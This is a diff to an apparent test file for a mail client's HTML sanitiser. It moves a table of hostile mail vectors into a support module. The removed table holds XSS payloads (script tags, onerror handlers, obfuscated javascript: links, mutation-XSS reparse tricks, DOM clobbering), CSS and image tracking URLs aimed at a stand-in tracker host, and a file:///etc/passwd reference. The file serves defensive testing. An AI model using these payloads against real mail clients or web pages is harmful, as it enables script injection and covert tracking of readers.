@@ -9,8 +9,8 @@ import {
 } from '../../src/ui/message/mail_frame_document';
 import { prepareMailHtml } from '../../src/ui/message/prepare_mail_html';
 import { textToHtml } from '../../src/ui/message/text_to_html';
+import { hostileMailVectors } from './support/hostile_mail_vectors';
 
-const gif = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
 const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
 const pngUrl = `data:image/png;base64,${btoa(String.fromCharCode(...png))}`;
 
@@ -18,122 +18,7 @@ function frame(html: string, options: MailFrameOptions): Document {
   return new DOMParser().parseFromString(mailFrameDocument(prepareMailHtml(html), options), 'text/html');
 }
 
-const T = 'https://tracker.test';
-
-/**
- * Hostile mail HTML: each vector tries to run a script, submit, navigate, embed, or reach the tracker host.
- * The third column lists what may load from the tracker once the reader shows pictures: pictures only.
- */
-const vectors: [string, string, string[]][] = [
-  ['script element', '<p>Hi</p><script>parent.pwned = 1</script>', []],
-  ['script with a source', `<script src="${T}/x.js"></script>`, []],
-  ['onerror on a picture', `<img src="x" onerror="parent.pwned = 1">`, []],
-  ['onload on the body', '<body onload="parent.pwned = 1"><p>x</p></body>', []],
-  ['handler in capitals', '<div ONMOUSEOVER="parent.pwned = 1">x</div>', []],
-  ['svg onload', '<svg onload="parent.pwned = 1"><rect width="10" height="10"/></svg>', []],
-  ['svg with a script', '<svg><script>parent.pwned = 1</script></svg>', []],
-  ['svg picture from the tracker', `<svg><image href="${T}/svg.png"/></svg>`, []],
-  ['javascript: link', '<a href="javascript:parent.pwned = 1">x</a>', []],
-  ['javascript: link in mixed case', '<a href="JaVaScRiPt:parent.pwned = 1">x</a>', []],
-  ['javascript: link with an entity tab', '<a href="java&#x09;script:parent.pwned = 1">x</a>', []],
-  ['javascript: link with a leading control', '<a href="&#1;javascript:parent.pwned = 1">x</a>', []],
-  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', []],
-  ['data: HTML in a link', '<a href="data:text/html,<script>parent.pwned = 1</script>">x</a>', []],
-  [
-    'image map area with javascript:',
-    '<map name="m"><area href="javascript:parent.pwned = 1" shape="rect" coords="0,0,9,9"></map>',
-    [],
-  ],
-  ['ping on a link', `<a href="https://example.com/" ping="${T}/ping">x</a>`, []],
-  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${T}/refresh">`, []],
-  ['base href', `<base href="${T}/"><img src="a.png">`, []],
-  [
-    'form with action',
-    `<form action="${T}/form" method="post"><input name="q" value="x"><button>Go</button></form>`,
-    [],
-  ],
-  ['button with formaction', `<button formaction="${T}/form">Go</button>`, []],
-  ['input picture', `<input type="image" src="${T}/input.png">`, []],
-  ['iframe', `<iframe src="${T}/frame"></iframe>`, []],
-  ['iframe srcdoc', '<iframe srcdoc="<script>parent.pwned = 1</script>"></iframe>', []],
-  ['frameset', `<frameset><frame src="${T}/frame"></frameset>`, []],
-  ['object', `<object data="${T}/o.swf"></object>`, []],
-  ['object with data: HTML', '<object data="data:text/html,<script>parent.pwned = 1</script>"></object>', []],
-  ['embed', `<embed src="${T}/e.swf">`, []],
-  ['link to a style sheet', `<link rel="stylesheet" href="${T}/s.css">`, []],
-  ['link prefetch', `<link rel="prefetch" href="${T}/p">`, []],
-  ['@import by url', `<style>@import url(${T}/i.css); p { color: red }</style>`, []],
-  ['@import by string', `<style>@import "${T}/i.css";</style>`, []],
-  ['CSS expression', '<div style="width: expression(parent.pwned = 1)">x</div>', []],
-  [
-    'CSS behaviour and binding',
-    `<div style="behavior: url(${T}/x.htc); -moz-binding: url(${T}/x.xml#x)">x</div>`,
-    [`${T}/x.htc`, `${T}/x.xml#x`],
-  ],
-  ['javascript: in CSS url', '<div style="background: url(\'javascript:parent.pwned = 1\')">x</div>', []],
-  [
-    'CSS url in a style attribute',
-    `<div style="background-image: url('${T}/bg.png')">x</div>`,
-    [`${T}/bg.png`],
-  ],
-  [
-    'CSS url with an entity quote',
-    `<div style="background: url(&quot;${T}/q.png&quot;)">x</div>`,
-    [`${T}/q.png`],
-  ],
-  ['escaped CSS url', `<div style="background: \\75 rl(${T}/esc.png)">x</div>`, [`${T}/esc.png`]],
-  [
-    'CSS url in a style sheet',
-    `<style>body { background: url(${T}/sheet.png) }</style><p>x</p>`,
-    [`${T}/sheet.png`],
-  ],
-  ['image-set strings', `<style>div { background: image-set("${T}/set.png" 1x) }</style>`, [`${T}/set.png`]],
-  [
-    'remote font',
-    `<style>@font-face { font-family: x; src: url(${T}/f.woff2) format("woff2") }</style>`,
-    [`${T}/f.woff2`],
-  ],
-  [
-    'style sheet breaking out',
-    '<style>p{}</style><style>/*</style><img src=x onerror="parent.pwned = 1">*/</style>',
-    [],
-  ],
-  ['tracking pixel', `<img src="${T}/pixel.gif" width="1" height="1" alt="">`, [`${T}/pixel.gif`]],
-  ['protocol-relative pixel', '<img src="//tracker.test/rel.gif">', [`${T}/rel.gif`]],
-  ['srcset trick', `<img srcset="${T}/srcset.png 1x, ${T}/srcset2.png 2x" src="${gif}">`, []],
-  ['sizes and srcset without src', `<img srcset="${T}/only.png 600w" sizes="100vw">`, []],
-  [
-    'picture source',
-    `<picture><source srcset="${T}/source.webp" type="image/webp"><img src="${gif}"></picture>`,
-    [],
-  ],
-  ['old picture attributes', `<img src="${gif}" lowsrc="${T}/low.png" dynsrc="${T}/d.avi">`, []],
-  ['javascript: picture', '<img src="javascript:parent.pwned = 1">', []],
-  ['local file picture', '<img src="file:///etc/passwd" alt="f">', []],
-  ['relative picture that would reach the app', '<img src="/api/messages/1">', []],
-  [
-    'table and cell backgrounds',
-    `<table background="${T}/t.png"><tr><td background="//tracker.test/td.png">x</td></tr></table>`,
-    [`${T}/t.png`, `${T}/td.png`],
-  ],
-  ['body background', `<body background="${T}/body.png"><p>x</p></body>`, [`${T}/body.png`]],
-  ['video with poster', `<video poster="${T}/poster.png" src="${T}/v.mp4" autoplay></video>`, []],
-  ['audio', `<audio src="${T}/a.mp3" autoplay></audio>`, []],
-  ['noscript reparse', '<noscript><p title="</noscript><img src=x onerror=parent.pwned=1>"></noscript>', []],
-  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=parent.pwned=1>', []],
-  [
-    'template content',
-    '<template><script>parent.pwned = 1</script><img src=x onerror=parent.pwned=1></template>',
-    [],
-  ],
-  ['xmp reparse', '<xmp><img src=x onerror=parent.pwned=1></xmp>', []],
-  ['conditional comment', `<!--[if mso]><img src="${T}/mso.png"><![endif]--><p>x</p>`, []],
-  [
-    'clobbering the frame document',
-    '<img name="body" src="x"><form name="cookie"></form><a id="location">x</a>',
-    [],
-  ],
-];
+const vectors = hostileMailVectors('https://tracker.test');
 
 const forbiddenElements =
   'script, noscript, iframe, frame, frameset, object, embed, applet, base, link, form, input, button, select, textarea, svg, math, video, audio, source, track, portal';
